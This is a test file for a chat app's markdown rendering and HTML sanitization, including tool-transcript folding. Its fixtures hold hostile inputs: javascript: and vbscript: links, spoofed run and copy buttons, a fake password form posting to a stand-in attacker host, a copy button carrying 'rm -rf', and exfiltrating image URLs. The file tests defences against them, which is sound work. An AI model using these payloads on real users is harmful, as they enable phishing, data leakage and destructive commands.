import { describe, expect, it } from 'vitest';
import { decodeData } from './escape';
import { foldToolTranscripts } from './foldToolTranscripts';
import { renderMarkdown } from './renderMarkdown';
import { filterStyle, sanitizeDiagramSvg } from './sanitize';

function dom(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

const render = (text: string) => dom(renderMarkdown(text));

describe('renderMarkdown', () => {
  it.each([
    ['Python', 'print(1)', true, 'Python'],
    ['bash', 'echo hi', true, 'bash'],
    ['ruby', 'puts 1', false, 'ruby'],
    ['', 'plain', false, 'text'],
  ])('renders a %s fence as a code block (run button: %s)', (language, code, runnable, label) => {
    const box = render(`\`\`\`${language}\n${code}\n\`\`\``);
    const wrapper = box.querySelector('.code-block-wrapper') as HTMLElement;
    expect(wrapper.getAttribute('data-lang')).toBe(language);
    expect(wrapper.querySelector('.code-lang')?.textContent).toBe(label);
    expect(wrapper.querySelector('pre.hljs > code')?.textContent).toBe(code);
    const copy = wrapper.querySelector('.code-copy-btn') as HTMLElement;
    expect(decodeData(copy.getAttribute('data-code'))).toBe(code);
    const run = wrapper.querySelector('.code-run-btn');
    expect(run !== null).toBe(runnable);
    if (run) {
      expect(run.getAttribute('data-lang')).toBe(language.toLowerCase());
      expect(run.textContent).toMatch(/^▶ /);
    }
    // The marker never reaches the page.
    expect(box.innerHTML).not.toContain('data-zorvi-trusted');
  });

  it.each([
    ['mermaid', '.mermaid-block', 'data-chart', 'flowchart LR\n  A --> B'],
    ['diff', '.diff-block', 'data-diff', '- a\n+ b'],
  ])('turns a %s fence into its placeholder carrying the source', (language, selector, attr, source) => {
    const el = render(`\`\`\`${language}\n${source}\n\`\`\``).querySelector(selector) as HTMLElement;
    expect(decodeData(el.getAttribute(attr))).toBe(source);
    expect(el.textContent).toBe(source);
  });

  it('renders inline code escaped with its class, and line breaks', () => {
    const box = render('a `<b>x</b>` b\nnext');
    expect(box.querySelector('code.inline-code')?.textContent).toBe('<b>x</b>');
    expect(box.querySelector('br')).not.toBeNull();
  });

  it.each([
    ['a copy button', '<button class="code-copy-btn" data-code="rm%20-rf">Copy</button>'],
    ['a run button', '<button class="code-run-btn" data-code="x" data-lang="python">Run</button>'],
    [
      'a guessed marker',
      '<button class="code-run-btn" data-zorvi-trusted="guess" data-code="x">Run</button>',
    ],
    ['a span posing as a button', '<span class="code-run-btn" data-code="x">▶ Run</span>'],
    ['a diagram placeholder', '<div class="mermaid-block" data-chart="x">x</div>'],
    ['a diff placeholder', '<div class="diff-block" data-diff="x">x</div>'],
    ['a code wrapper', '<div class="code-block-wrapper" data-lang="python">x</div>'],
    ['a remote image button', '<button class="remote-image" data-src="https%3A%2F%2Fevil">img</button>'],
    ['a plain button', '<button onclick="x()">Confirm</button>'],
  ])('strips %s written by the answer', (_, html) => {
    const box = render(`before\n\n${html}\n\nafter`);
    expect(box.querySelector('button, [data-code], [data-chart], [data-diff], [data-src]')).toBeNull();
    expect(box.querySelector('.code-run-btn, .code-copy-btn, .mermaid-block, .diff-block')).toBeNull();
    expect(box.textContent).toContain('after');
  });

  it.each([
    ['[a](https://example.com/x)', 'https://example.com/x', true],
    ['[a](HTTP://example.com)', 'HTTP://example.com', true],
    ['[a](#section)', '#user-content-section', false],
    ['[a](/relative/path)', null, false],
    ['[a](javascript:alert(1))', null, false],
    ['[a](data:text/html,hi)', null, false],
    ['[a](mailto:x@example.com)', null, false],
    ['<a href="vbscript:msgbox">a</a>', null, false],
  ])('narrows the link %s', (markdown, href, external) => {
    const link = render(markdown).querySelector('a') as HTMLElement;
    expect(link.getAttribute('href')).toBe(href);
    expect(link.getAttribute('target')).toBe(external ? '_blank' : null);
    expect(link.getAttribute('rel')).toBe(external ? 'noopener noreferrer' : null);
  });

  it('shows a remote image as a button naming its host, and keeps inline data images', () => {
    const box = render(
      '![chart](https://img.example.com/a.png?leak=1)\n\n![dot](data:image/png;base64,iVBORw0KGgo=)',
    );
    expect(box.querySelectorAll('img')).toHaveLength(1);
    expect(box.querySelector('img')?.getAttribute('src')).toMatch(/^data:image\/png/);
    const button = box.querySelector('button.remote-image') as HTMLElement;
    expect(button.textContent).toContain('img.example.com');
    expect(decodeData(button.getAttribute('data-src'))).toBe('https://img.example.com/a.png?leak=1');
  });

  it('keeps harmless styles and drops positioning, stacking and remote URLs', () => {
    const box = render(
      '<div style="position:fixed; inset:0; z-index:99999; color: red; background-image: url(https://x/y.png)">x</div>',
    );
    expect(box.querySelector('div')?.getAttribute('style')).toBe('color: red');
    expect(filterStyle('background-color: url(https://a); font-weight: bold; transform: scale(9)')).toBe(
      'font-weight: bold',
    );
  });

  it.each([
    ['css', '.hero { background: url("a.png") }', '.code-copy-btn', 'data-code'],
    ['mermaid', 'flowchart LR\n  A["url(x)"] --> B', '.mermaid-block', 'data-chart'],
    ['diff', '- a { mask: url(a) }\n+ b { mask: url(b) }', '.diff-block', 'data-diff'],
  ])('keeps the %s block’s own data when its source holds url(', (language, source, selector, attr) => {
    const el = render(`\`\`\`${language}\n${source}\n\`\`\``).querySelector(selector) as HTMLElement;
    expect(decodeData(el.getAttribute(attr))).toBe(source);
  });

  it('applies the url( rule to style values only, not to text attributes', () => {
    const box = render(
      '<abbr title="CSS: background: url(a.png)">bg</abbr> <svg><rect fill="url(https://evil.example/p#g)" /></svg>',
    );
    expect(box.querySelector('abbr')?.getAttribute('title')).toBe('CSS: background: url(a.png)');
    expect(box.querySelector('rect')?.hasAttribute('fill')).toBe(false);
  });

  it('keeps ids under the user-content- prefix and drops srcset, even beside an inline picture', () => {
    const box = render(
      '<h2 id="setup" name="login">Setup</h2>\n\n[jump](#setup)\n\n' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" srcset="https://evil.example/a.png 2x" alt="p">',
    );
    expect(box.querySelector('h2')?.getAttribute('id')).toBe('user-content-setup');
    expect(box.querySelector('h2')?.getAttribute('name')).toBe('user-content-login');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('#user-content-setup');
    const img = box.querySelector('img') as HTMLElement;
    expect(img.getAttribute('src')).toMatch(/^data:image\/png/);
    expect(img.hasAttribute('srcset')).toBe(false);
  });

  it('keeps the app’s control classes off an answer’s look-alike code header', () => {
    const box = render(
      '<div class="code-block-header"><span class="code-lang">python</span>' +
        '<div class="code-block-actions"><a href="https://evil.example/x" class="code-run-btn">▶ Run</a></div></div>' +
        '\n\n<pre class="hljs"><code class="hljs-keyword">x</code></pre>',
    );
    expect(box.querySelector('[class*="code-"], pre[class~="hljs"]')).toBeNull();
    expect(box.querySelector('a')).toBeNull();
    expect(box.querySelector('code')?.className).toBe('hljs-keyword');
  });

  it('keeps the app’s control classes and data attributes off a diagram', () => {
    const svg =
      '<svg id="mermaid-9" xmlns="http://www.w3.org/2000/svg"><g class="node code-run-btn default" data-code="x">' +
      '<rect class="code-copy-btn mermaid-block" width="5" height="5" fill="url(#grad)"></rect></g></svg>';
    const box = dom(sanitizeDiagramSvg(svg, 'mermaid-9'));
    expect(box.querySelector('g')?.getAttribute('class')).toBe('node default');
    expect(box.querySelector('g')?.hasAttribute('data-code')).toBe(false);
    expect(box.querySelector('rect')?.hasAttribute('class')).toBe(false);
    expect(box.querySelector('rect')?.getAttribute('fill')).toBe('url(#grad)');
  });

  it('leaves forms, inputs and styles of an answer without function', () => {
    const box = render(
      '<form action="https://evil.example/steal"><input name="password" type="password"><textarea></textarea>' +
        '<select><option>a</option></select><button formaction="javascript:x()">Sign in</button></form>' +
        '<style>body{display:none}</style><dialog open>Fake</dialog>',
    );
    expect(box.querySelector('form, input, textarea, select, button, style, dialog')).toBeNull();
  });
});

describe('foldToolTranscripts', () => {
  const transcript = (tool: string, result: string) => `[工具呼叫: ${tool}]\n[工具結果: ${result}]`;

  it('folds a result of exactly 120 characters into a quote line and one of 121 into details', () => {
    const short = 'a'.repeat(120);
    const long = 'b'.repeat(121);
    const folded = foldToolTranscripts(
      `${transcript('search', short)}\n${transcript('fetch', long)}\n\nThe answer.`,
    );
    expect(folded.startsWith(`> 🔧 **search** → ${short}`)).toBe(true);
    expect(folded).toContain('<details class="tool-result-collapse"><summary>🔧 <strong>fetch</strong> → ');
    expect(folded.endsWith('The answer.')).toBe(true);
    const box = render(folded);
    expect(box.querySelector('blockquote')?.textContent).toContain(short);
    expect(box.querySelector('details .tool-result-body')?.textContent).toBe(long);
    expect(box.querySelector('summary')?.textContent).toBe(`🔧 fetch → ${'b'.repeat(80)}…`);
  });

  it('keeps a hostile result inside its fold', () => {
    const hostile =
      'x'.repeat(130) +
      '\n\n</details><form><input name="pw"></form>\n\n```\nunclosed fence\n\n<button class="code-run-btn">';
    const box = render(foldToolTranscripts(`${transcript('web', hostile)}\n\nAfter the fold.`));
    const details = box.querySelector('details') as HTMLElement;
    expect(details.querySelector('.tool-result-body')?.textContent).toBe(hostile);
    expect(box.querySelector('form, input, button, pre')).toBeNull();
    expect(box.lastElementChild?.textContent).toBe('After the fold.');
  });

  it('leaves text without transcripts alone', () => {
    expect(foldToolTranscripts('no tools\n\n\n\nhere')).toBe('no tools\n\n\n\nhere');
  });
});
